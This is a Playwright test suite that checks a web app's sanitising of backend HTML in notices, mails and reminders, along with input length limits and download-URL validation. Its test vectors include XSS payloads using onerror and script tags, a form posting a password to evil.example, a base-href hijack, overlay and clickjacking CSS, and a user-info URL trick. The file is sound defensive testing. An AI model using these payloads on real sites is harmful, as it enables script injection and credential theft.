import type { Page } from '@playwright/test'
import { control, expect, hideNews, longestTaskSince, narrowViewport, test, watchLongTasks } from '../kit'
import { openFilledVerification } from '../cashier/cashier'
import { openHome } from '../home/session'
import { openMemberPage } from '../memberFunction/memberPages'

/** Serves one notice as the whole news list, opens the home page and the notice's details. */
async function openNotice(page: Page, sContent0: string, beforeOpen?: () => Promise<unknown>) {
  const notice = { nId: '9', nJump: '1', sKindTitle0: '公告', sTitle0: '活動公告', sContent0 }
  // Through the page: the control API takes no megabyte bodies.
  await page.route(/\/news\/news\.php/, (route) =>
    route.fulfill({
      contentType: 'application/json',
      headers: { 'Access-Control-Allow-Origin': '*' },
      body: JSON.stringify({ type: '0', msg: '', dataList: [notice] }),
    }),
  )
  await page.goto('./#/main')
  await beforeOpen?.()
  await page
    .locator('[data-alert="isNewsAlert"]')
    .getByRole('button', { name: /活動公告/ })
    .click()
  return page.locator('[data-alert="isNewsContentAlert"] [data-test="news-content"]')
}

const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAAAAACH5BAEKAAEALAAAAAABAAEAAAICTAEAOw=='

// Markup that would draw itself over the controls around its box, or move the page's base address.
const MOVERS = [
  '<p style="position: relative; top: -2000px; left: -50px">上移</p>',
  '<p style="inset: -900px auto auto -900px; position: relative">內縮</p>',
  '<p style="transform: translateY(-3000px) scale(30)">變形</p>',
  '<p style="translate: 0 -900px; rotate: 90deg; scale: 20">平移</p>',
  '<p style="margin-top: -3000px; margin-inline-start: -400px">負邊距</p>',
  '<p style="--m: -3000px; margin: var(--m) 0 0">變數邊距</p>',
  '<base href="https://evil.example/">',
]

/** What markup in `box` did to the page: moved, restyled, clobbered or ran. */
function inspectMarkup(box: Element) {
  const inside = [...box.querySelectorAll('*')].filter((el) => el !== box.firstElementChild)
  const styles = inside.map((el) => getComputedStyle(el))
  return {
    classes: inside.filter((el) => el.hasAttribute('class')).length,
    outOfFlow: styles
      .filter((s) => !['static', 'relative'].includes(s.position) || (s.zIndex !== 'auto' && +s.zIndex > 10))
      .map((s) => `${s.position} ${s.zIndex}`),
    moved: inside
      .map((el) => (el as HTMLElement).style)
      .flatMap((s) =>
        ['top', 'left', 'right', 'bottom', 'transform', 'translate', 'rotate', 'scale'].filter((name) =>
          s.getPropertyValue(name),
        ),
      )
      .concat(
        styles.flatMap((s) =>
          ['marginTop', 'marginLeft', 'marginRight', 'marginBottom'].filter(
            (name) => parseFloat(s[name as 'marginTop']) < 0,
          ),
        ),
      ),
    ids: inside.map((el) => el.id || el.getAttribute('name')).filter(Boolean),
    base: document.querySelectorAll('base').length,
    baseURI: document.baseURI.startsWith(location.origin),
    cordova: typeof (window as { cordova?: unknown }).cordova,
    webkit: document.getElementsByName('webkit').length,
    bodyShown: getComputedStyle(document.body).display !== 'none',
    pwned: (window as { __pwned?: unknown }).__pwned,
  }
}

/** The button is on screen and a press at its centre reaches it, not markup drawn over it. */
async function expectReachable(button: ReturnType<Page['locator']>) {
  await expect(button).toBeInViewport()
  expect(
    await button.evaluate((el) => {
      const box = el.getBoundingClientRect()
      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)
      return !!hit && (hit === el || el.contains(hit))
    }),
  ).toBe(true)
}

test.describe('backend markup', () => {
  test('can neither restyle, cover, post from nor clobber the app', async ({ page }) => {
    const vectors = [
      '<p>請詳閱<span style="color: #e0b252; font-weight: bold">活動規則</span></p>',
      '<style>body { display: none } * { color: red !important }</style>',
      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #000">蓋住</div>',
      '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">蓋住</div>',
      '<p style="position: sticky; top: 0; z-index: 99999">黏住</p>',
      '<p style="--p: fixed; position: var(--p)">變數</p>',
      '<p style="POSITION: FIXED; Z-INDEX: 1000">大寫</p>',
      '<div class="fixed inset-0 z-50 bg-ink">類別</div>',
      '<dialog open>對話框</dialog>',
      '<form action="https://evil.example/steal"><input name="sPasswd" placeholder="密碼"><button>送出</button></form>',
      '<select><option>選項</option></select><textarea>文字</textarea>',
      `<img id="cordova" src="${PIXEL}" alt=""><a name="webkit" href="#/main">連結</a>`,
      `<img src="x" onerror="window.__pwned = 1"><svg><style><img src=x onerror="window.__pwned = 2"></style></svg>`,
      ...MOVERS,
    ]
    const content = await openNotice(page, vectors.join(''))
    await expect(content).toContainText('活動規則')
    await expect(content.locator('style, form, input, button, select, option, textarea, dialog')).toHaveCount(
      0,
    )

    const found = {
      ...(await content.evaluate(inspectMarkup)),
      spanColour: await content.evaluate((box) => getComputedStyle(box.querySelector('span')!).color),
    }
    expect(found).toEqual({
      classes: 0,
      outOfFlow: [],
      moved: [],
      ids: ['user-content-cordova', 'user-content-webkit'],
      base: 0,
      baseURI: true,
      cordova: 'undefined',
      webkit: 0,
      bodyShown: true,
      spanColour: 'rgb(224, 178, 82)',
      pwned: undefined,
    })
    // The notice stays inside its board.
    const board = (await page.locator('[data-alert="isNewsContentAlert"] [role="dialog"]').boundingBox())!
    expect(board.width).toBeLessThanOrEqual(page.viewportSize()!.width)
    await expectReachable(
      page.locator('[data-alert="isNewsContentAlert"]').getByRole('button', { name: '關閉頁面' }),
    )
  })

  test('in a mail: the title stays text, the body can neither run, restyle nor cover', async ({
    page,
    request,
  }) => {
    const title = '<img src=x onerror="window.__pwned = 3">標題<b>粗</b>'
    const body = [
      '<p>信件<span style="color: #e0b252">內文</span></p>',
      '<script>window.__pwned = 4</script><style>body { display: none }</style>',
      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #000">蓋住</div>',
      '<form action="https://evil.example/steal"><input name="sPasswd"><button>送出</button></form>',
      `<img src="x" onerror="window.__pwned = 5"><a name="webkit" href="#/main">連結</a>`,
      ...MOVERS,
    ].join('')
    await page.route(/\/member\/mail_box\.php/, async (route) => {
      const response = await route.fetch()
      const reply = await response.json()
      const [first] = Object.values(reply.dataList) as Record<string, unknown>[]
      Object.assign(first, { sTitle0: title, sContent0: body })
      await route.fulfill({ response, body: JSON.stringify(reply) })
    })
    await openMemberPage(page, request, 'demo01', 'MemberMail')
    await page.getByTestId('mail-row').first().getByTestId('mail-title').click()
    const alert = page.locator('[data-alert="isMailBoxAlert"]')
    await expect(alert.getByTestId('mail-content-title')).toHaveText(title)
    const content = alert.getByTestId('mail-content-body')
    await expect(content).toContainText('信件內文')
    await expect(content.locator('script, style, form, input, button, img[onerror]')).toHaveCount(0)
    expect(await content.evaluate(inspectMarkup)).toEqual({
      classes: 0,
      outOfFlow: [],
      moved: [],
      ids: ['user-content-webkit'],
      base: 0,
      baseURI: true,
      cordova: 'undefined',
      webkit: 0,
      bodyShown: true,
      pwned: undefined,
    })
    await expectReachable(alert.getByRole('button', { name: '關閉頁面' }))
  })

  test('in the system reminder: its close button stays in sight and reachable', async ({ page, request }) => {
    const form = await openFilledVerification(page, request)
    // Below the text, boxes that would slide over the button under them.
    const covers = [
      '<div style="transform: translateY(40px); height: 200px; background: #000; position: relative; z-index: 5">蓋住</div>',
      '<div style="position: relative; top: 60px; height: 200px; background: #000; margin-bottom: -260px">蓋住</div>',
    ]
    const sMsg = `<p>認證失敗<span style="color: #fff226">請重試</span></p>${MOVERS.join('')}${covers.join('')}`
    await control.failPath('member/verifyrealname.php', { body: JSON.stringify({ nError: 1, sMsg }) })
    await form.getByRole('button', { name: '下一步' }).click()
    const reminder = page.getByRole('dialog', { name: '系統提醒' })
    await expect(reminder).toContainText('認證失敗請重試')
    const text = reminder.locator('.reminder-text')
    expect((await text.evaluate(inspectMarkup)).moved).toEqual([])
    await expectReachable(reminder.getByRole('button', { name: '關閉頁面' }))
  })

  test('a 1 MB notice with a stray "<" is drawn in one short task', async ({ page }) => {
    // The tag the "<" opens runs to the end: every following space used to cost a rescan of the rest.
    const text = `<p>規則：儲值滿 1000 <a${' '.repeat(1_000_000)}</p><p>以上為活動規則。</p>`
    await watchLongTasks(page)
    let from = 0
    const content = await openNotice(page, text, async () => {
      await page.waitForLoadState('networkidle')
      from = await page.evaluate(() => performance.now())
    })
    await expect(content).toContainText('以上為活動規則。')
    await expect(content).toContainText('規則：儲值滿 1000')
    const longest = await longestTaskSince(page, from)
    console.log(`longest task while opening the 1 MB notice: ${Math.round(longest)} ms`)
    // Well under 200 ms on an idle machine; the bound leaves room for a loaded one and still fails a pass
    // that rescans the rest of the text (seconds for 80 KB).
    expect(longest).toBeLessThan(600)
  })
})

test.describe('free-text fields', () => {
  test('the chat box, the LINE IDs and the e-mail take at most their length', async ({ page, request }) => {
    const long = 'x'.repeat(10_000)
    await page.goto('./#/login')
    await page.getByRole('tab', { name: '註冊' }).click()
    const line = page.getByRole('tabpanel').getByLabel('LINEID')
    await line.fill(long)
    expect((await line.inputValue()).length).toBe(50)

    await page.goto('./#/PromotionReg')
    await page.waitForLoadState('networkidle')
    await page.getByRole('main').getByRole('button', { name: '在線客服' }).click()
    const box = page.locator('[data-test="service-panel"][data-mode="chat"]').last().getByRole('textbox')
    await box.fill(long)
    expect((await box.inputValue()).length).toBe(500)

    await openMemberPage(page, request, 'demo01', 'MemberManagement')
    for (const [editor, length] of [
      ['management-line', 50],
      ['management-email', 254],
    ] as const) {
      const row = page.getByTestId('management').getByTestId(editor)
      await row.getByTestId('profile-edit').click()
      await row.getByTestId('profile-input').fill(long)
      expect((await row.getByTestId('profile-input').inputValue()).length, editor).toBe(length)
    }
  })
})

const ANDROID =
  'Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 Chrome/126.0 Mobile Safari/537.36'

test.describe('the narrow "APP" cell on Android', () => {
  for (const [name, address, opens] of [
    ['an empty download address', '', false],
    ['an address with user-info', 'https://velquor.example@evil.example/app.apk', false],
    ['a safe address', 'https://downloads.example/app.apk', true],
  ] as const) {
    test(`with ${name} ${opens ? 'opens it' : 'opens nothing'}`, async ({ browser, page }, info) => {
      test.skip(!narrowViewport(page), 'the shortcut cells are part of the narrow presentation')
      const context = await browser.newContext({
        userAgent: ANDROID,
        viewport: page.viewportSize() ?? undefined,
        isMobile: true,
        hasTouch: true,
        baseURL: info.project.use.baseURL,
      })
      const tab = await context.newPage()
      await tab.route(/\/index\/setArray\.php/, async (route) => {
        const reply = await route.fetch()
        const body = (await reply.text()).replace(
          /"sAppDownload":"[^"]*"/,
          `"sAppDownload":${JSON.stringify(address)}`,
        )
        await route.fulfill({ response: reply, body })
      })
      await context.route('https://downloads.example/**', (route) => route.fulfill({ body: 'apk' }))
      await tab.goto('./#/Service')
      await hideNews(tab)
      await openHome(tab)
      const popups: Page[] = []
      context.on('page', (popup) => popups.push(popup))
      await tab.locator('[data-shortcuts]').getByRole('button', { name: 'APP' }).click()
      if (opens) {
        await expect.poll(() => popups.length).toBe(1)
        await expect.poll(() => popups[0].url()).toBe(address)
      } else {
        await tab.waitForTimeout(800)
        expect(popups).toHaveLength(0)
      }
      expect(new URL(tab.url()).hash).toBe('#/main')
      await context.close()
    })
  }
})
